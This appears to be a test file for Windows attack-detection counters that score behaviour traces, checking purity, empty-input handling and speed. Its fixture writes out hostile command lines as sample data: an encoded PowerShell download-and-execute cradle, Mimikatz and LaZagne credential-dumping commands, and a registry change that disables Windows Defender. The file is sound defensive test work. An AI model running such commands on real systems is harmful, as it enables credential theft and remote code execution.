import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { winTechniqueCounters as b6 } from '../../../../src/devmode/agent/features_v3/win_detect_b6.ts';
import { winTechniqueCounters as b7 } from '../../../../src/devmode/agent/features_v3/win_detect_b7.ts';
import { applyAdminToolPolicy, b8Counters } from '../../../../src/devmode/agent/features_v3/win_detect_b8.ts';
import { applyAdminToolPolicyB9, b9Counters } from '../../../../src/devmode/agent/features_v3/win_detect_b9.ts';
import { b10Counters, normalizeCmdline, normalizeTrace } from '../../../../src/devmode/agent/features_v3/win_detect_b10.ts';
import type { BehaviorTrace } from '../../../../src/devmode/agent/trace/index.ts';
import { utf16Base64 } from './fixtures/encoded.ts';

// The keys as the rule packs and summaries know them, in their order.
const B6 = [
  'uac_bypass', 'lolbin_proxy_exec', 'defense_tamper_reg', 'log_cleared', 'offensive_tool', 'remote_exec_service',
  'susp_exec_location', 'code_injection', 'lsass_access_susp', 'loopback_net_logon', 'susp_pipe', 'sensitive_share_pipe',
  'susp_parent_child', 'lolbin_nonmsi',
];
const B7 = [
  ...B6, 'lsass_access_strong', 'sideload_strong', 'defense_tamper_strong', 'ps_attack_scriptblock', 'kerberoast_rc4_tgs',
  'asrep_roast', 'kerb_preauth_fail_burst', 'kerb_user_enum', 'ntlm_fail_burst', 'kerberos_events',
];
const B8 = ['defense_tamper_cmd', 'remote_task_or_service', 'ps_attack_scriptblock_b8'];
const B9 = [
  'defense_tamper_cmd_b9', 'ps_encoded_cmd', 'ps_encoded_susp', 'impacket_exec_pattern', 'eventlog_path_tamper',
  'wmi_subscription_consumer', 'dcom_office_shell', 'excel_xll_userpath', 'pth_logon_type9_seclogo', 'service_sddl_tamper',
  'server_app_spawns_shell', 'conhost_headless', 'uac_iscsicpl', 'sip_provider_hijack', 'credential_guard_tamper',
  'smb_admin_share_binary_drop', 'wbem_provider_dll_hijack', 'dcom_office_automation_remote', 'ntlm_network_keylen0',
  'kerb_ticket_forge_cmd', 'kerb_rc4_downgrade',
];
const B10 = [
  'inj_crt_b10', 'inj_crt_userpath_b10', 'inj_access_shellcode_b10', 'inj_host_parent_anomaly', 'inj_host_network',
  'cs_named_pipe_b10', 'inj_access_shellcode_weak', 'unmanaged_ps_host', 'clr_load_nonhost', 'ps_reflective_load_b10',
  'cred_store_tool', 'cred_store_listing', 'cred_store_file_access', 'cert_theft_tool', 'cert_export_cmd', 'xsl_script_exec',
  'xsl_wmic_engine_load', 'svc_create_susp_bin', 'svc_remote_create', 'runkey_susp_value', 'runkey_hidden_or_userwriter',
  'lsa_package_tamper', 'print_monitor_or_processor', 'time_provider_dll', 'lsass_unsigned_dll', 'winrm_ansible_like',
  'remote_exec_service_b10', 'kerb_tgs_no_tgt_aes', 'cmd_obfuscated',
];

const BLOCKS: [string, (t?: BehaviorTrace) => Record<string, number>, string[]][] = [
  ['block 6', b6, B6],
  ['block 7', b7, B7],
  ['block 8', b8Counters, B8],
  ['block 9', b9Counters, B9],
  ['block 10', b10Counters, B10],
];

const SECTIONS = ['processes', 'network', 'files', 'registry', 'pipes', 'audit', 'kerberos', 'logons', 'wmi'];

describe('a trace with nothing to count', () => {
  const traces: [string, BehaviorTrace | undefined][] = [
    ['no trace', undefined],
    ['an empty trace', {}],
    ['sections that are texts', Object.fromEntries(SECTIONS.map((s) => [s, 'x'])) as BehaviorTrace],
    ['sections that are numbers', Object.fromEntries(SECTIONS.map((s) => [s, 7])) as BehaviorTrace],
    ['sections of odd entries', Object.fromEntries(SECTIONS.map((s) => [s, [null, 3, 'x', []]])) as BehaviorTrace],
  ];
  for (const [note, trace] of traces) {
    test(`${note}: every key of every block 0, in order; the policies and the normaliser hand it back`, () => {
      for (const [name, count, keys] of BLOCKS) assert.deepEqual(Object.entries(count(trace)), keys.map((k) => [k, 0]), name);
      for (const policy of [applyAdminToolPolicy, applyAdminToolPolicyB9]) {
        const result = policy(trace);
        assert.equal(result.trace, trace);
        assert.equal(result.info, null);
      }
      if (trace !== undefined) assert.equal(normalizeTrace(trace), trace);
    });
  }
});

function deepFreeze<T>(value: T): T {
  if (typeof value === 'object' && value !== null) {
    for (const v of Object.values(value)) deepFreeze(v);
    Object.freeze(value);
  }
  return value;
}

describe('the counters are pure', () => {
  test('a deep-frozen busy trace counts the same twice', () => {
    const trace = deepFreeze({
      processes: [
        { eid: 1, path: 'C:\\Users\\Public\\x.exe', cmdline: `powershell -w hidden -nop -enc ${utf16Base64('IEX (New-Object Net.WebClient).DownloadString("x")')}`, parent: 'C:\\Office\\winword.exe' },
        { eid: 4104, cmdline: 'Invoke-Mimikatz; sekurlsa::logonpasswords; lazagne all' },
        { eid: 1, cmdline: 'p^o^wer""shell -nop', cmdline_obfuscated: true },
        { eid: 7, path: 'C:\\Windows\\System32\\lsass.exe', loaded: 'C:\\Users\\a\\x.dll', signed: false },
      ],
      files: [{ eid: 10, image: 'C:\\Tools\\procexp64.exe', target_image: 'C:\\Windows\\System32\\lsass.exe', granted: '0x1fffff' }],
      registry: [{ key: 'HKLM\\SYSTEM\\CurrentControlSet\\Services\\WinDefend\\Start', value: '4', image: 'reg.exe' }],
      pipes: [{ pipe: '\\postex_a1b2', image: 'x.exe' }],
      kerberos: [{ eid: 4771, status: '0x18' }],
    }) as BehaviorTrace;
    for (const [name, count] of BLOCKS) assert.deepEqual(count(trace), count(trace), name);
    assert.deepEqual(applyAdminToolPolicy(trace), applyAdminToolPolicy(trace));
    assert.deepEqual(normalizeTrace(trace), normalizeTrace(trace));
    assert.ok(b7(trace).ps_attack_scriptblock > 0 && b9Counters(trace).ps_encoded_susp > 0 && b10Counters(trace).cmd_obfuscated > 0);
  });
});

describe('hostile command lines', () => {
  const FRAGMENTS = ['^', '"', 'a ', '\\', 'QUFB', 'virtualalloc ', 'iex (', '"a"b', 'sc create binpath ', '-e AAAAAAAAAAAAAAAA ', '\\\\x\\', 'schtasks /s x '];
  test('50,000 characters of repeated fragments pass through every block in well under a second each', () => {
    for (const f of FRAGMENTS) {
      const cmdline = f.repeat(Math.ceil(50_000 / f.length));
      const trace: BehaviorTrace = {
        processes: [1, 4104, 7, 8].map((eid) => ({ eid, cmdline, path: 'C:\\Windows\\System32\\powershell.exe', loaded: cmdline })),
        registry: [{ key: cmdline, value: cmdline }],
        pipes: [{ pipe: cmdline }],
        files: [{ eid: 10, call_trace: cmdline, granted: cmdline, image: cmdline }],
      };
      for (const [name, count] of BLOCKS) {
        const t0 = performance.now();
        count(trace);
        assert.ok(performance.now() - t0 < 2000, `${name} on ${JSON.stringify(f)}`);
      }
      const t0 = performance.now();
      normalizeCmdline(cmdline);
      assert.ok(performance.now() - t0 < 2000, `normaliser on ${JSON.stringify(f)}`);
    }
  });
});
